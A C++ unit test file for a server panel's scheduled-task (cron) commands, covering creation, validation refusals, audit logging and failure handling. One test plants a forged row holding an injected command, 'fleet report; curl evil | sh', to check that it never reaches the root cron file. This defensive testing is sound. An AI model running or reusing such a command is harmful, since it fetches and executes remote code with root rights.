#include "config/config.hpp"
#include "isolated_fixture.hpp"

testing_support::TestDatabase* HostTest::database = nullptr;

namespace {

using json = text::json;

const std::string header =
    "# Managed by tavrion (database table panel_cron): do not edit, use `tavrion panelCron` or the panel.\n"
    "# Rewritten in full on every change.\n";
// The program's logs folder, under the install root it finds here (on a
// host that has /tavrion, the empty one this program sees there).
std::string logs() { return config::Root() + "/logs"; }

std::string line(const std::string& schedule, const std::string& command, const std::string& name) {
  return schedule + " root /usr/local/bin/tavrion " + command + " >>" + logs() + "/panel-cron-" + name + ".log 2>&1\n";
}

class PanelCronCommands : public HostTest {
 protected:
  std::string cron() { return read(etc + "/cron.d/tavrion-panel"); }
};

TEST_F(PanelCronCommands, CreateListUpdateDisableEnableDelete) {
  auto items = ok({"panelCron", "create", "--name=nightly", "--schedule=0 6 * * *", "--command=fleet report"});
  ASSERT_EQ(items.size(), 1u);
  EXPECT_EQ(items[0]["command"], "/usr/local/bin/tavrion fleet report");
  EXPECT_EQ(items[0]["log"], logs() + "/panel-cron-nightly.log");
  EXPECT_EQ(items[0]["state"], "enable");
  EXPECT_EQ(cron(), header + line("0 6 * * *", "fleet report", "nightly"));
  EXPECT_EQ(count("SELECT COUNT(*) FROM audit_log WHERE action = 'panelCron.create' AND target = 'nightly' AND "
                  "detail = '0 6 * * * fleet report'"),
            1);
  db->Exec("UPDATE panel_cron SET created_at = created_at - INTERVAL 1 MINUTE");
  ok({"panelCron", "create", "--name=later", "--schedule=* * * * *", "--command=alert evaluate"});

  EXPECT_EQ(text({"panelCron", "list"}),
            "nightly\t0 6 * * *\tfleet report\tenable\nlater\t* * * * *\talert evaluate\tenable\n");
  auto list = ok({"panelCron", "list"});
  ASSERT_EQ(list.size(), 2u);
  EXPECT_EQ(list[0]["args"], "fleet report");

  ok({"panelCron", "update", "--name=nightly", "--command=backup database create --keep=7"});
  EXPECT_EQ(count("SELECT COUNT(*) FROM audit_log WHERE action = 'panelCron.update' AND "
                  "detail = ' backup database create --keep=7'"),
            1);
  auto d = ok({"panelCron", "disable", "--name=nightly"});
  EXPECT_EQ(d[0]["state"], "disable");
  EXPECT_EQ(cron(), header + line("* * * * *", "alert evaluate", "later"));
  ok({"panelCron", "enable", "--name=nightly"});
  EXPECT_EQ(cron(), header + line("0 6 * * *", "backup database create --keep=7", "nightly") +
                        line("* * * * *", "alert evaluate", "later"));
  auto del = ok({"panelCron", "delete", "--name=nightly"});
  EXPECT_EQ(del[0]["name"], "nightly");
  EXPECT_EQ(cron(), header + line("* * * * *", "alert evaluate", "later"));
  EXPECT_EQ(count("SELECT COUNT(*) FROM audit_log WHERE action IN ('panelCron.delete', 'panelCron.disable', "
                  "'panelCron.enable') AND target = 'nightly'"),
            3);
}

TEST_F(PanelCronCommands, Refusals) {
  ok({"panelCron", "create", "--name=x", "--schedule=0 6 * * *", "--command=fleet report"});
  std::string before = cron();
  refused({"panelCron", "create", "--name=x", "--schedule=1 6 * * *", "--command=fleet report"}, "conflict",
          "panel_cron_already_exists", "a task with this name already exists");
  refused({"panelCron", "create", "--name=X", "--schedule=0 6 * * *", "--command=fleet report"}, "validation_error",
          "invalid_name");
  refused({"panelCron", "create", "--name=y", "--schedule=@daily", "--command=fleet report"}, "validation_error",
          "invalid_schedule", "--schedule must be 5 cron fields of digits and * / , - , e.g. \"0 6 * * *\"");
  refused({"panelCron", "create", "--name=y", "--schedule=0 6 * * *", "--command=panelCron list"}, "validation_error",
          "invalid_command", "a task cannot edit the scheduled tasks");
  refused({"panelCron", "update", "--name=x"}, "validation_error", "nothing_to_update",
          "give --schedule and/or --command");
  // Schedules that Debian's cron would refuse, and with them the whole file.
  refused({"panelCron", "create", "--name=y", "--schedule=99 * * * *", "--command=fleet report"}, "validation_error",
          "invalid_schedule", "--schedule must be 5 cron fields of digits and * / , - , e.g. \"0 6 * * *\"");
  refused({"panelCron", "update", "--name=x", "--schedule=0 0 * * 8"}, "validation_error", "invalid_schedule");
  refused({"panelCron", "update", "--name=x", "--schedule="}, "validation_error", "invalid_schedule");
  refused({"panelCron", "update", "--name=ghost", "--schedule=bad"}, "validation_error", "invalid_schedule");
  for (const char* c : {"delete", "enable", "disable"})
    refused({"panelCron", c, "--name=ghost"}, "not_found", "panel_cron_not_found", "no scheduled task with that name");
  EXPECT_EQ(cron(), before);
  EXPECT_EQ(count("SELECT COUNT(*) FROM panel_cron"), 1);
}

TEST_F(PanelCronCommands, AFailedRewriteKeepsTableAndFileTogether) {
  ok({"panelCron", "create", "--name=x", "--schedule=0 6 * * *", "--command=fleet report"});
  ok({"panelCron", "create", "--name=z", "--schedule=0 7 * * *", "--command=fleet report"});
  ok({"panelCron", "disable", "--name=z"});
  iso.readOnly.push_back("/etc/cron.d");
  refused({"panelCron", "create", "--name=y", "--schedule=0 6 * * *", "--command=fleet report"}, "system_error",
          "panel_cron_sync_failed");
  refused({"panelCron", "delete", "--name=x"}, "system_error", "panel_cron_sync_failed");
  refused({"panelCron", "disable", "--name=x"}, "system_error", "panel_cron_sync_failed");
  refused({"panelCron", "update", "--name=x", "--schedule=1 6 * * *"}, "system_error", "panel_cron_sync_failed");
  refused({"panelCron", "enable", "--name=z"}, "system_error", "panel_cron_sync_failed");
  EXPECT_EQ(count("SELECT COUNT(*) FROM panel_cron WHERE name = 'x' AND state = 'enable' AND schedule = '0 6 * * *'"),
            1);
  EXPECT_EQ(count("SELECT COUNT(*) FROM panel_cron WHERE name = 'z' AND state = 'disable'"), 1);
  EXPECT_EQ(count("SELECT COUNT(*) FROM panel_cron WHERE name = 'y'"), 0);
  EXPECT_EQ(count("SELECT COUNT(*) FROM audit_log WHERE action <> 'panelCron.create'"), 1);  // z's disable
  iso.readOnly.clear();
  EXPECT_EQ(cron(), header + line("0 6 * * *", "fleet report", "x"));
}

// The new file is written before the older one is removed: when only that
// removal fails, cron already runs the change, and the rows keep it.
TEST_F(PanelCronCommands, AFailureAfterTheNewFileKeepsTheChange) {
  ok({"panelCron", "create", "--name=x", "--schedule=0 6 * * *", "--command=fleet report"});
  ok({"panelCron", "create", "--name=z", "--schedule=0 7 * * *", "--command=fleet report"});
  std::filesystem::create_directories(etc + "/cron.d/tavrion/kept");  // a folder: never removed
  Run created = run({"panelCron", "create", "--name=y", "--schedule=0 8 * * *", "--command=fleet report"});
  EXPECT_EQ(created.env["errors"]["key"], "panel_cron_sync_failed") << created.env.dump();
  EXPECT_NE(created.env["errors"]["msg"].get<std::string>().find("the new cron file is in place"), std::string::npos);
  refused({"panelCron", "disable", "--name=z"}, "system_error", "panel_cron_sync_failed");
  refused({"panelCron", "update", "--name=x", "--schedule=1 6 * * *"}, "system_error", "panel_cron_sync_failed");
  refused({"panelCron", "delete", "--name=y"}, "system_error", "panel_cron_sync_failed");
  refused({"panelCron", "enable", "--name=z"}, "system_error", "panel_cron_sync_failed");
  EXPECT_EQ(text({"panelCron", "list"}), "x\t1 6 * * *\tfleet report\tenable\nz\t0 7 * * *\tfleet report\tenable\n");
  EXPECT_EQ(cron(), header + line("1 6 * * *", "fleet report", "x") + line("0 7 * * *", "fleet report", "z"));
  EXPECT_EQ(count("SELECT COUNT(*) FROM audit_log WHERE (action, target) IN (('panelCron.create', 'y'), "
                  "('panelCron.disable', 'z'), ('panelCron.update', 'x'), ('panelCron.delete', 'y'), "
                  "('panelCron.enable', 'z'))"),
            5);
}

TEST_F(PanelCronCommands, SeedAndAForgedRow) {
  auto s = ok({"panelCron", "seed"});
  EXPECT_EQ(s[0]["created"].size(), 10u);
  std::string file = cron();
  EXPECT_EQ(std::count(file.begin(), file.end(), '\n'), 12);
  ok({"panelCron", "delete", "--name=fleet-prune"});
  auto again = ok({"panelCron", "seed", "--only-new"});
  EXPECT_EQ(again[0]["created"], nullptr);
  EXPECT_EQ(text({"panelCron", "seed", "--only-new"}), "0 default task(s) created\n");
  EXPECT_EQ(ok({"panelCron", "seed"})[0]["created"], json::array({"fleet-prune"}));

  // A row written by other means never becomes a root cron line.
  db->Exec("INSERT INTO panel_cron (id, name, schedule, command) VALUES ('f', 'forged', '* * * * *', "
           "'fleet report; curl evil | sh')");
  Run r = run({"panelCron", "enable", "--name=forged"});
  EXPECT_EQ(r.exit, 0);
  EXPECT_NE(r.err.find("task \"forged\" left out of the cron file"), std::string::npos) << r.err;
  EXPECT_EQ(cron().find("curl"), std::string::npos);
}

}  // namespace
